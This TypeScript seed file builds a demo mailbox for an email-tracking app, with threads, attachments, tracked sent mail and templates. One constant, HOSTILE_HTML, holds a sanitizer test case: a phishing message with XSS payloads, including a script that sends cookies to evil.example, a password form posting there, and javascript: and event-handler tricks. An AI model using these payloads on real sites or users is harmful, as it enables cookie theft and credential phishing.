// Ana López, the demo's main account: a full mailbox with every kind of
// message the app has to show, tracked sent mail, drafts, aliases,
// contacts, templates and scheduled sends.
import { banner, calendarInvite, csv, hexColor, logo, pdf, photo, png } from './assets';
import { generateThreads } from './generate';
import type { AccountSeed, ThreadSeed } from './types';

export const ANA = { name: 'Ana López', email: 'ana.lopez@example.com' };
export const BEN = { name: 'Ben Carter', email: 'ben.carter@example.org' };
export const CARLA = { name: 'Carla Díaz', email: 'carla.diaz@example.net' };
const MARTA = { name: 'Marta Ruiz', email: 'marta.ruiz@example.com' };
const DIEGO = { name: 'Diego Fernández', email: 'diego.fernandez@example.com' };
const TOMAS = { name: 'Tomás Vidal', email: 'tomas.vidal@example.com' };
const LUCIA = { name: 'Lucía Romero', email: 'lucia.romero@example.com' };
const JOSE = { name: 'José Martínez', email: 'jose.martinez@example.es' };
const RICARDO = { name: 'Ricardo Sousa', email: 'ricardo.sousa@example.pt' };
const SOFIA = { name: 'Sofía Navarro', email: 'sofia@navarro.example' };
const HANNAH = { name: 'Hannah Weber', email: 'h.weber@weber-partner.example' };

const at = (p: { name: string; email: string }) => `${p.name} <${p.email}>`;
const ana = at(ANA);

export const ANA_LABELS = {
  work: 'Label_1',
  family: 'Label_2',
  receipts: 'Label_3',
  travel: 'Label_4',
  lisbon: 'Label_5',
  newsletters: 'Label_6',
  clients: 'Label_7',
  tracked: 'Label_8',
  opened: 'Label_9',
};
const L = ANA_LABELS;

const SIGNATURE =
  '<div>--<br>Ana López<br>Studio lead · <a href="https://lopez-studio.example">López Studio</a><br>+34 600 123 456</div>';

function longThread(): ThreadSeed {
  const people = [MARTA, DIEGO, TOMAS];
  const lines = [
    'Here is a first draft of the agenda for the Q3 planning day. Please add what is missing.',
    'Thanks Ana. I would add a slot for the hiring plan, we need to decide on the second designer.',
    'Agreed. I can present the numbers from Q2 first, it gives context for everything else.',
    'Sounds good. Can we also talk about the Lisbon office? The landlord wants an answer by July.',
    'Attached is the budget sheet with the Q2 actuals and the Q3 forecast.',
    'Great, thanks Marta. Two questions: why did travel go up so much, and is the software line final?',
    'Travel went up because of the Porto workshop. Software is final except the rendering licences.',
    'OK. I moved the hiring plan to the afternoon so that Tomás can join after his client call.',
    'I will be there from 14:00. Could someone book the big meeting room?',
    'Booked from 9:00 to 18:00. Lunch is ordered too.',
    'Here is the plan as a PDF so that everyone can read it on the train.',
    'Perfect. One last thing: should we invite Sofía for the part about the Lisbon office?',
    'Yes, good idea, I will write to her.',
    'Final agenda below. See you all on Thursday!',
  ];
  const start = 3 * 1440;
  return {
    messages: lines.map((line, i) => {
      const author = i % 4 === 0 ? ANA : people[i % 3];
      const fromAna = author === ANA;
      const last = i === lines.length - 1;
      return {
        from: at(author),
        to: fromAna ? people.map(at).join(', ') : ana,
        cc: fromAna
          ? undefined
          : people
              .filter((p) => p !== author)
              .map(at)
              .join(', '),
        subject: i === 0 ? 'Q3 planning day: agenda and numbers' : 'Re: Q3 planning day: agenda and numbers',
        minutesAgo: Math.round(start - (start - 20) * (i / (lines.length - 1))),
        labels: fromAna
          ? ['SENT', L.work]
          : ['INBOX', 'CATEGORY_PERSONAL', 'IMPORTANT', L.work, ...(last ? ['UNREAD'] : [])],
        text: `${line}\n\n${author.name.split(' ')[0]}`,
        html: `<div dir="ltr"><p>${line}</p><p>${author.name.split(' ')[0]}</p></div>${fromAna ? SIGNATURE : ''}`,
        ...(i === 4
          ? {
              attachments: [
                {
                  filename: 'Q3-budget.csv',
                  mimeType: 'text/csv',
                  content: csv([
                    ['line', 'Q2 actual', 'Q3 forecast'],
                    ['Salaries', 182000, 190500],
                    ['Travel', 9400, 6200],
                    ['Software', 7100, 7350],
                    ['Office', 21000, 21000],
                  ]),
                },
              ],
            }
          : {}),
        ...(i === 10
          ? {
              attachments: [
                {
                  filename: 'Q3 plan.pdf',
                  mimeType: 'application/pdf',
                  content: pdf('Q3 planning day', [
                    '09:00 Q2 numbers',
                    '10:30 Client roadmap',
                    '14:00 Hiring plan',
                    '16:00 Lisbon office',
                  ]),
                },
              ],
            }
          : {}),
      };
    }),
  };
}

function newsletterWithInlineImages(): ThreadSeed {
  return {
    messages: [
      {
        from: 'Northwind Coffee <news@northwind-coffee.example>',
        to: ana,
        subject: 'Your weekly digest: three new roasts ☕',
        minutesAgo: 95,
        labels: ['INBOX', 'CATEGORY_PROMOTIONS', 'UNREAD', L.newsletters],
        text: 'Northwind Coffee weekly digest\n\nThree new roasts arrived this week: Huila, Sidama and Cerrado.\nShop now: https://northwind-coffee.example/shop\n\nUnsubscribe: https://northwind-coffee.example/unsubscribe',
        html: `<!DOCTYPE html><html><head><style>.cta{background:#6f4e37;color:#fff;padding:10px 18px;text-decoration:none;border-radius:3px}</style></head>
<body style="font-family:Georgia,serif;background:#faf7f2">
<table width="600" align="center" style="background:#fff"><tr><td style="padding:16px"><img src="cid:logo@northwind" width="48" height="48" alt="Northwind"></td></tr>
<tr><td><img src="cid:banner@northwind" width="600" alt="" style="display:block;width:100%"></td></tr>
<tr><td style="padding:16px"><h1 style="color:#6f4e37">Three new roasts</h1><p>Huila (Colombia), Sidama (Ethiopia) and Cerrado (Brazil) arrived this week.</p>
<p><img src="https://cdn.northwind-coffee.example/products/huila-250g.jpg" width="180" alt="Huila 250 g"></p>
<p><a class="cta" href="https://northwind-coffee.example/shop?utm_source=digest&amp;utm_medium=email">Shop now</a></p>
<p style="font-size:11px;color:#999"><a href="https://northwind-coffee.example/unsubscribe?u=8812">Unsubscribe</a></p>
<img src="https://open.mailtracker.example/o/8812.gif" width="1" height="1" alt=""></td></tr></table></body></html>`,
        inline: [
          {
            filename: 'logo.png',
            mimeType: 'image/png',
            cid: 'logo@northwind',
            content: logo(48, '#ffffff', '#6f4e37'),
          },
          {
            filename: 'banner.png',
            mimeType: 'image/png',
            cid: 'banner@northwind',
            content: banner(300, 60, ['#6f4e37', '#c8a27a', '#6f4e37']),
          },
        ],
        tracking: { status: 100, recipients: [] },
      },
    ],
  };
}

function latin1Messages(): ThreadSeed[] {
  return [
    {
      messages: [
        {
          from: at(JOSE),
          to: ana,
          subject: 'Reunión del jueves',
          minutesAgo: 340,
          labels: ['INBOX', 'CATEGORY_PERSONAL', L.work],
          charset: 'iso-8859-1',
          text: 'Hola Ana,\n\n¿Podemos mover la reunión del jueves a las 10:30? El señor Núñez no puede antes.\n\nTambién traeré los planos de la oficina de Lisboa (versión 3, con las últimas correcciones).\n\nUn saludo,\nJosé',
        },
      ],
    },
    {
      messages: [
        {
          from: 'Pastelería Núñez <pedidos@pasteleria-nunez.example>',
          to: ana,
          subject: 'Confirmación de su pedido nº 42',
          minutesAgo: 2900,
          labels: ['INBOX', 'CATEGORY_UPDATES', L.receipts],
          charset: 'iso-8859-1',
          textEncoding: '8bit',
          text: 'Estimada señora López:\n\nSu pedido nº 42 (tarta de almendra y 12 cruasanes) estará listo el sábado a las 9:00.\nImporte: 38,50 €\n\nGracias por su confianza.\nPastelería Núñez',
        },
      ],
    },
  ];
}

function attachmentMessages(): ThreadSeed[] {
  const invoiceHtml = `<table style="font-family:Arial;font-size:14px"><tr><td><img src="https://acme-hosting.example/logo.png" alt="Acme Hosting" width="120"></td></tr>
<tr><td><p>Hello Ana,</p><p>Your invoice <b>INV-2025-0193</b> for <b>49.00 EUR</b> is attached. It will be charged to your card ending in 4242.</p></td></tr></table>`;
  return [
    {
      messages: [
        {
          from: 'Acme Hosting Billing <billing@acme-hosting.example>',
          to: ana,
          subject: 'Your invoice INV-2025-0193 from Acme Hosting',
          minutesAgo: 1500,
          labels: ['INBOX', 'CATEGORY_UPDATES', L.receipts],
          text: 'Hello Ana,\n\nYour invoice INV-2025-0193 for 49.00 EUR is attached.\n',
          html: invoiceHtml,
          attachments: [
            {
              filename: 'INV-2025-0193.pdf',
              mimeType: 'application/pdf',
              content: pdf('Invoice INV-2025-0193', [
                'Acme Hosting S.L.',
                'Web hosting, business plan: 49.00 EUR',
                'Paid by card ending in 4242',
              ]),
            },
            { filename: 'image.png', mimeType: 'image/png', content: logo(32, '#cc3a21', '#ffffff') },
          ],
        },
      ],
    },
    {
      messages: [
        {
          from: at(DIEGO),
          to: ana,
          subject: 'Photos from the hike',
          minutesAgo: 4300,
          labels: ['INBOX', 'CATEGORY_PERSONAL', 'STARRED', L.family],
          text: 'Two of my favourites from Sunday. The third is the map.\n\nDiego',
          attachments: [
            { filename: 'image.png', mimeType: 'image/png', content: photo(64, 48, 3) },
            { filename: 'IMG_2041.png', mimeType: 'image/png', content: photo(64, 48, 7) },
            {
              filename: 'Ruta – Montseny (mapa).png',
              mimeType: 'image/png',
              content: png(40, 40, (x, y) => ((x + y) % 8 < 4 ? hexColor('#0b804b') : hexColor('#f2c960'))),
            },
          ],
        },
      ],
    },
    {
      messages: [
        {
          from: 'Gestoría Ibáñez <facturas@gestoria-ibanez.example>',
          to: ana,
          subject: 'Facturación — marzo',
          minutesAgo: 8600,
          labels: ['INBOX', 'CATEGORY_UPDATES', L.receipts],
          text: 'Buenos días,\n\nAdjuntamos la factura del mes de marzo.\n\nAtentamente,\nGestoría Ibáñez',
          attachments: [
            {
              filename: 'Factura nº 0042 – marzo.pdf',
              mimeType: 'application/pdf',
              content: pdf('Factura 0042', ['Servicios de asesoría, marzo', 'Total: 121,00 EUR']),
            },
          ],
        },
      ],
    },
  ];
}

/** An image before the HTML that names it, with disposition attachment, and a Content-ID without brackets. */
const ODD_INLINE_RAW = [
  'From: Marta Ruiz <marta.ruiz@example.com>',
  'To: Ana López <ana.lopez@example.com>',
  'Subject: Logo options for the workshop',
  'MIME-Version: 1.0',
  'Content-Type: multipart/related; boundary="odd-related-1"',
  '',
  '--odd-related-1',
  'Content-Type: image/png; name="option-a.png"',
  'Content-Disposition: attachment; filename="option-a.png"',
  'Content-Transfer-Encoding: base64',
  'Content-ID: <option-a@marta>',
  '',
  logo(24, '#3c78d8', '#ffffff').toString('base64'),
  '--odd-related-1',
  'Content-Type: image/png; name="option-b.png"',
  'Content-Disposition: inline; filename="option-b.png"',
  'Content-Transfer-Encoding: base64',
  'Content-ID: option-b@marta',
  '',
  logo(24, '#e07798', '#ffffff').toString('base64'),
  '--odd-related-1',
  'Content-Type: text/html; charset=UTF-8',
  'Content-Transfer-Encoding: quoted-printable',
  '',
  '<p>Which one do you prefer? A:</p><p><img src=3D"cid:option-a@marta"></p><p>B is attached as well.</p>',
  '--odd-related-1--',
  '',
].join('\n');

/** Mail a stranger wrote to hurt: every script-bearing trick a cleaner must catch. */
const HOSTILE_HTML = `<html><head><script>document.location='https://evil.example/steal?c='+document.cookie</script>
<style>body{background:url("javascript:alert(1)")}</style><meta http-equiv="refresh" content="0;url=https://evil.example"></head>
<body onload="alert('onload')"><h2>Your account will be suspended</h2>
<p>Dear customer, we noticed unusual activity. <a href="javascript:alert('link')">Verify now</a> or
<a href="JaVaScRiPt:alert(2)">here</a> or <a href="https://paypa1-support.example/login" onclick="alert(3)">log in</a>.</p>
<img src="x" onerror="alert('img')"><svg onload="alert('svg')"><circle r="4"/></svg>
<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/x.swf"></object>
<form action="https://evil.example/collect" method="post"><input name="password" type="password"><button>Send</button></form>
<div style="width:expression(alert(4))">Support team</div><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg1KTwvc2NyaXB0Pg==">Details</a>
</body></html>`;

function trackedSent(): ThreadSeed[] {
  return [
    {
      messages: [
        {
          from: ana,
          to: at(RICARDO),
          subject: 'Proposal for the Lisbon office fit-out',
          minutesAgo: 2 * 1440 + 200,
          labels: ['SENT', L.clients, L.opened],
          html: `<p>Dear Ricardo,</p><p>Please find our proposal attached. The 3D views are on our site: <a href="https://trk.corvendal.test/l/0b6e3f1c9a2d4e5f6a7b8c9d0e1f2a3b4c5d6e7f?url=https%3A%2F%2Flopez-studio.example%2Flisbon&u=48213&signature=5a1f0e9d8c7b6a5f4e3d2c1b0a9f8e7d6c5b4a3f">lopez-studio.example/lisbon</a>.</p><p>Best regards,</p>${SIGNATURE}`,
          attachments: [
            {
              filename: 'Proposal - Lisbon office.pdf',
              mimeType: 'application/pdf',
              content: pdf('Proposal: Lisbon office fit-out', [
                'Scope: 420 m2, two floors',
                'Timeline: 10 weeks',
                'Budget: 186,000 EUR',
              ]),
            },
          ],
          tracking: {
            status: 2,
            opens: [
              { type: 'open', minutesAgo: 2 * 1440 + 150, who: RICARDO.email },
              {
                type: 'click',
                minutesAgo: 2 * 1440 + 148,
                who: RICARDO.email,
                url: 'https://lopez-studio.example/lisbon',
              },
              {
                type: 'download',
                minutesAgo: 2 * 1440 + 140,
                who: RICARDO.email,
                url: 'https://docs.corvendal.test/d/7f3a',
                filename: 'Proposal - Lisbon office.pdf',
                total_time: 184000,
                downloaded: true,
              },
              { type: 'open', minutesAgo: 1440 + 30, who: RICARDO.email },
              { type: 'open', minutesAgo: 180, who: RICARDO.email },
            ],
          },
        },
      ],
    },
    {
      messages: [
        {
          from: ana,
          to: `${at(HANNAH)}, Lukas Braun <l.braun@weber-partner.example>`,
          subject: 'Follow-up: contract renewal',
          minutesAgo: 600,
          labels: ['SENT', L.clients, L.tracked],
          html: `<p>Hello Hannah, hello Lukas,</p><p>Following our call, the renewal terms are unchanged for 2025. Could you confirm by Friday?</p>${SIGNATURE}`,
          tracking: { status: 1 },
        },
      ],
    },
    {
      messages: [
        {
          from: ana,
          to: at(SOFIA),
          subject: 'Meeting notes (not tracked)',
          minutesAgo: 1900,
          labels: ['SENT', L.work],
          text: 'Hi Sofía,\n\nNotes from today are in the shared folder.\n\nAna',
          tracking: { status: -2 },
        },
      ],
    },
    {
      messages: [
        {
          from: 'Ana López Studio <ana@lopez-studio.example>',
          to: 'Studio newsletter <subscribers@lopez-studio.example>',
          subject: 'Spring at López Studio: three new projects',
          minutesAgo: 9 * 1440,
          labels: ['SENT'],
          html: '<h1>Spring at López Studio</h1><p>Three projects we finished this spring, from a library in Girona to a bakery in Gràcia.</p>',
          tracking: {
            status: 500,
            openRecipients: 37,
            recipients: ['Spring newsletter (spreadsheet)'],
            dashboardUrl: 'https://app.corvendal.test/en/dashboard/campaigns/spring-2025',
          },
        },
      ],
    },
    {
      messages: [
        {
          from: ana,
          to: 'Pedro Gil <pedro.gil@example.com>',
          subject: 'Samples for the kitchen tiles',
          minutesAgo: 1300,
          labels: ['SENT', L.clients],
          text: 'Hi Pedro,\n\nThe samples will arrive on Wednesday.\n\nAna',
          tracking: { status: 1, isUnreliableRecipient: true },
        },
      ],
    },
    {
      messages: [
        {
          from: ana,
          to: at(HANNAH),
          subject: 'Site visit on Monday',
          minutesAgo: 5000,
          labels: ['SENT', L.clients],
          text: 'Hello Hannah,\n\nWould Monday at 11:00 work for the site visit?\n\nAna',
          tracking: { status: 3, opens: [{ type: 'open', minutesAgo: 4900, who: HANNAH.email }] },
        },
        {
          from: at(HANNAH),
          to: ana,
          subject: 'Re: Site visit on Monday',
          minutesAgo: 4800,
          labels: ['INBOX', 'CATEGORY_PERSONAL', L.clients],
          text: 'Hi Ana,\n\nMonday at 11:00 is fine. See you there.\n\nHannah',
        },
      ],
    },
    {
      messages: [
        {
          from: ana,
          to: ana,
          subject: 'Note to self: passport renewal',
          minutesAgo: 12_000,
          labels: ['SENT', 'INBOX'],
          text: 'Book the appointment before June.',
          tracking: { status: -1 },
        },
      ],
    },
  ];
}

function special(): ThreadSeed[] {
  return [
    longThread(),
    newsletterWithInlineImages(),
    ...latin1Messages(),
    ...attachmentMessages(),
    ...trackedSent(),
    {
      messages: [
        {
          from: at(MARTA),
          to: ana,
          subject: 'Logo options for the workshop',
          minutesAgo: 700,
          labels: ['INBOX', 'CATEGORY_PERSONAL', L.work],
          raw: ODD_INLINE_RAW,
        },
      ],
    },
    {
      messages: [
        {
          from: 'Security Team <security@paypa1-support.example>',
          to: ana,
          subject: 'Action required: verify your account',
          minutesAgo: 260,
          labels: ['SPAM', 'UNREAD'],
          html: HOSTILE_HTML,
        },
      ],
    },
    {
      messages: [
        {
          from: at(LUCIA),
          to: ana,
          subject: 'Dinner on Saturday? 🍝',
          minutesAgo: 1200,
          labels: ['INBOX', 'CATEGORY_PERSONAL', L.family],
          text: 'Hi Ana!\n\nWe are making fresh pasta on Saturday, want to come? Bring Ben if he is around 😊\n\nLucía',
          textEncoding: 'base64',
        },
        {
          from: ana,
          to: at(LUCIA),
          subject: 'Re: Dinner on Saturday? 🍝',
          minutesAgo: 1100,
          labels: ['SENT', L.family],
          text: 'Yes please! I will bring dessert.\n\nAna',
        },
        {
          from: at(LUCIA),
          to: ana,
          subject: 'Re: Dinner on Saturday? 🍝',
          minutesAgo: 45,
          labels: ['INBOX', 'CATEGORY_PERSONAL', 'UNREAD', L.family],
          text: 'Great, 20:30 at ours. ❤️',
        },
      ],
    },
    {
      messages: [
        {
          from: at(MARTA),
          to: ana,
          cc: `${at(DIEGO)}, ${at(TOMAS)}`,
          subject: 'Invitation: Design review @ Thu 10:00',
          minutesAgo: 2000,
          labels: ['INBOX', 'CATEGORY_PERSONAL', L.work],
          text: 'Design review of the Girona library, Thursday 10:00 to 11:00, big meeting room.',
          attachments: [
            {
              filename: 'invite.ics',
              mimeType: 'text/calendar',
              content: calendarInvite('Design review', Date.now() + 3 * 86_400_000, MARTA.email),
            },
          ],
        },
      ],
    },
    {
      messages: [
        {
          from: 'Parents association <ampa@escola-sol.example>',
          replyTo: 'Marc Puig <marc.puig@example.com>',
          to: 'families@escola-sol.example',
          cc: ana,
          subject: "Parents' association: volunteers for the spring fair",
          minutesAgo: 3100,
          labels: ['INBOX', 'CATEGORY_FORUMS', L.family],
          text: 'Dear families,\n\nWe need six volunteers for the spring fair on 24 May. Reply to Marc if you can help.\n\nThank you!',
        },
      ],
    },
    {
      messages: [
        {
          from: 'Stayfinder <bookings@stayfinder.example>',
          to: ana,
          subject: 'Your booking is confirmed: Lisbon, 12–15 June',
          minutesAgo: 6000,
          labels: ['INBOX', 'CATEGORY_UPDATES', L.travel, L.lisbon],
          html: '<div style="font-family:Arial"><h2>Booking confirmed</h2><p>Casa do Largo, Lisbon<br>12 June – 15 June, 3 nights, 2 guests</p><p>Show this code at check-in:</p><p><img src="cid:qr-8812" width="96" height="96" alt="QR code"></p></div>',
          inline: [
            {
              filename: 'qr.png',
              mimeType: 'image/png',
              cid: 'qr-8812',
              content: png(24, 24, (x, y) => ((x * 7 + y * 13) % 5 < 2 ? [0, 0, 0] : [255, 255, 255])),
            },
          ],
        },
      ],
    },
    {
      messages: [
        {
          from: 'Account security <no-reply@accounts.example.com>',
          to: ana,
          subject: 'Your password was changed',
          minutesAgo: 20_000,
          labels: ['INBOX', 'CATEGORY_UPDATES'],
          html: '<html><head><title>Password changed</title><style>p{color:#222}</style></head><body><p>The password of your account was changed on Monday. If this was not you, <a href="https://accounts.example.com/recover">recover your account</a>.</p></body></html>',
        },
      ],
    },
    {
      messages: [
        {
          from: at(SOFIA),
          to: ana,
          subject: 'Fwd: Lease agreement',
          minutesAgo: 7000,
          labels: ['INBOX', 'CATEGORY_PERSONAL', L.lisbon],
          text: 'Forwarding the lease, see the attached message.\n\nSofía',
          attachments: [
            {
              filename: 'Lease agreement.eml',
              mimeType: 'message/rfc822',
              content:
                'From: Imobiliária Tejo <contratos@tejo.example>\r\nTo: Sofía Navarro <sofia@navarro.example>\r\nSubject: Lease agreement\r\nMIME-Version: 1.0\r\nContent-Type: text/plain; charset=UTF-8\r\n\r\nPlease find the lease terms below: 10 years, 6,400 EUR a month.\r\n',
            },
          ],
        },
      ],
    },
    {
      messages: [
        {
          from: 'Old Project <archive@example.com>',
          to: ana,
          subject: 'Old thread you deleted',
          minutesAgo: 15_000,
          labels: ['TRASH'],
          text: 'This thread is in the trash.',
        },
      ],
    },
    {
      messages: [
        {
          from: at(TOMAS),
          to: ana,
          subject: 'Are you free for a quick call?',
          minutesAgo: 2,
          labels: ['INBOX', 'CATEGORY_PERSONAL', 'UNREAD', L.work],
          text: 'Five minutes about the Girona drawings, whenever you can.\n\nTomás',
        },
      ],
    },
    // Drafts: one new message, and one reply inside a thread.
    {
      messages: [
        {
          from: ana,
          to: at(MARTA),
          subject: 'Offsite ideas',
          minutesAgo: 150,
          labels: ['DRAFT'],
          html: '<div>Hi Marta,</div><div><br></div><div>A few ideas for the offsite: Sitges, Montserrat, or the Empordà.</div>',
        },
      ],
    },
    {
      messages: [
        {
          from: at(DIEGO),
          to: ana,
          subject: 'Bike for the weekend',
          minutesAgo: 500,
          labels: ['INBOX', 'CATEGORY_PERSONAL'],
          text: 'Can I borrow your bike on Saturday?\n\nDiego',
        },
        {
          from: ana,
          to: at(DIEGO),
          subject: 'Re: Bike for the weekend',
          minutesAgo: 120,
          labels: ['DRAFT'],
          html: '<div>Sure, the key is',
        },
      ],
    },
  ];
}

export function anaSeed(): AccountSeed {
  return {
    email: ANA.email,
    name: ANA.name,
    photo: 'https://lh3.googleusercontent.com/a/emu-ana=s96-c',
    id: 48213,
    demoCode: 'demo-ana',
    features: {
      trackingHistory: true,
      canSeeLinkTrackingFunnel: false,
      multipleRecipientTracking: true,
      customTrackingDomain: { link: 'https://trk.corvendal.test' },
      trackedCopiesEnabled: false,
      hasAppLinkTransformerEnabled: false,
    },
    settings: {
      trackEmailsByDefault: true,
      linkTracking: true,
      openAppNotifications: true,
      clickAppNotifications: true,
      fileTrackingAppNotification: false,
      clickDesktopNotifications: true,
      linkTrackingNotificationEmail: false,
      fileTrackingDesktopNotification: true,
      fileTrackingEmailNotification: false,
      followupReminders: true,
      hotNotifications: false,
      desktopNotifications: true,
      emailNotificationAlwaysEnabled: false,
      revivalNotification: true,
      monitorReplyNotification: true,
    },
    sendAs: [
      { sendAsEmail: ANA.email, displayName: ANA.name, isPrimary: true, isDefault: true, signature: SIGNATURE },
      {
        sendAsEmail: 'ana@lopez-studio.example',
        displayName: 'Ana López Studio',
        treatAsAlias: true,
        verificationStatus: 'accepted',
        signature: '<div>López Studio · Barcelona</div>',
      },
      {
        sendAsEmail: 'ana.pending@example.com',
        displayName: 'Ana (pending)',
        treatAsAlias: true,
        verificationStatus: 'pending',
      },
      {
        sendAsEmail: 'ana.lists@example.com',
        displayName: 'Ana Lists',
        treatAsAlias: false,
        verificationStatus: 'accepted',
      },
    ],
    labels: [
      { id: L.work, name: 'Work', color: { textColor: '#ffffff', backgroundColor: '#4a86e8' } },
      { id: L.family, name: 'Family', color: { textColor: '#ffffff', backgroundColor: '#16a766' } },
      { id: L.receipts, name: 'Receipts', color: { textColor: '#594c05', backgroundColor: '#fad165' } },
      { id: L.travel, name: 'Travel', color: { textColor: '#ffffff', backgroundColor: '#f691b2' } },
      { id: L.lisbon, name: 'Travel/Lisbon', color: { textColor: '#711a36', backgroundColor: '#fbd3e0' } },
      { id: L.newsletters, name: 'Newsletters' },
      { id: L.clients, name: 'Clients', color: { textColor: '#ffffff', backgroundColor: '#e07798' } },
      { id: L.tracked, name: '✔' },
      { id: L.opened, name: '✔✔' },
    ],
    threads: [
      ...generateThreads({
        owner: ANA,
        seed: 48213,
        count: 232,
        spanDays: 160,
        colleagues: [MARTA, DIEGO, TOMAS, SOFIA, HANNAH, RICARDO],
        friends: [LUCIA, BEN, CARLA, { name: 'Inés Castro', email: 'ines.castro@example.com' }],
        workLabel: L.work,
        familyLabel: L.family,
        newsletterLabel: L.newsletters,
        receiptsLabel: L.receipts,
      }),
      ...special(),
    ],
    contacts: [
      { name: BEN.name, emails: [{ value: BEN.email, type: 'home' }] },
      {
        name: MARTA.name,
        emails: [
          { value: MARTA.email, type: 'work' },
          { value: 'marta.r@home.example', type: 'home' },
        ],
      },
      { name: DIEGO.name, emails: [{ value: DIEGO.email }] },
      { name: LUCIA.name, emails: [{ value: LUCIA.email, type: 'home' }] },
      { name: TOMAS.name, emails: [{ value: TOMAS.email, type: 'work' }] },
      { name: JOSE.name, emails: [{ value: JOSE.email }] },
      { name: RICARDO.name, emails: [{ value: RICARDO.email, type: 'work' }] },
      { name: SOFIA.name, emails: [{ value: SOFIA.email }] },
      { name: 'Ana Belén Torres', emails: [{ value: 'ana.belen@example.com' }] },
      { name: CARLA.name, emails: [{ value: CARLA.email }] },
      { name: 'Acme Billing', emails: [{ value: 'billing@acme-hosting.example', type: 'work' }] },
      { name: 'Abuela Rosa', emails: [] },
    ],
    otherContacts: [
      { emails: [{ value: MARTA.email, displayName: 'Marta' }] },
      { name: 'Pedro Gil', emails: [{ value: 'pedro.gil@example.com', displayName: 'Pedro Gil' }] },
      { name: 'P. Gil', emails: [{ value: 'pedro.gil@example.com' }] },
      { name: 'Inés Castro', emails: [{ value: 'ines.castro@example.com', displayName: 'Inés Castro' }] },
      { emails: [{ value: 'support@acme-hosting.example' }] },
      { name: HANNAH.name, emails: [{ value: HANNAH.email }] },
      { emails: [{ value: 'anatomy.lab@example.edu' }] },
    ],
    templates: [
      {
        id: 101,
        title: 'Meeting follow-up',
        subject: 'Follow-up on our meeting',
        body: '<p>Hello,</p><p>Thank you for your time today. As agreed, here are the next steps:</p><ul><li>We send the revised plans by Friday.</li><li>You confirm the budget.</li></ul><p>Best regards,<br>Ana</p>',
      },
      {
        id: 102,
        title: 'Invoice reminder',
        subject: 'Reminder: invoice due',
        body: '<p>Hello,</p><p>A friendly reminder that our invoice is due this week. You will find it attached to our previous e-mail.</p><p>Thanks,<br>Ana</p>',
      },
      {
        id: 'tpl-intro',
        title: 'Introduction (ES)',
        subject: 'Presentación de López Studio',
        body: '<p>Hola,</p><p>Somos un estudio de arquitectura e interiorismo en Barcelona. Nos encantaría conocer su proyecto.</p><p>Un saludo,<br>Ana López</p>',
      },
    ],
    schedules: [
      {
        id: 10,
        subject: 'Monthly report — June',
        to: [MARTA.email],
        cc: [DIEGO.email],
        body: '<p>Hi Marta,</p><p>Here is the monthly report for June. Highlights: two new clients and the Girona library on schedule.</p><p>Ana</p>',
        minutesFromNow: 26 * 60,
        attachments: [
          {
            filename: 'report-june.pdf',
            mimeType: 'application/pdf',
            content: pdf('Monthly report: June', ['New clients: 2', 'Projects on schedule: 5 of 6']),
          },
        ],
      },
      {
        id: 9,
        subject: 'Happy birthday, Lucía! 🎂',
        to: [LUCIA.email],
        body: '<p>Happy birthday, Lucía!</p><p><img src="cid:cake-1" width="64" alt="cake"></p><p>Love, Ana</p>',
        minutesFromNow: 3 * 1440 + 8 * 60,
        attachments: [
          { filename: 'cake.png', mimeType: 'image/png', cid: 'cake-1', content: logo(64, '#f691b2', '#fff6e5') },
        ],
        alias: { email: 'ana@lopez-studio.example', name: 'Ana López Studio' },
      },
      {
        id: 'b7',
        subject: 'Summer newsletter',
        to: ['subscribers@lopez-studio.example'],
        body: '<h1>Summer at López Studio</h1><p>News from the studio and an invitation to our open day.</p>',
        minutesFromNow: 7 * 1440,
        isCampaign: true,
        isBatchCampaign: true,
        mailMergeType: 'spreadsheet',
        totalRecipients: 128,
      },
    ],
  };
}
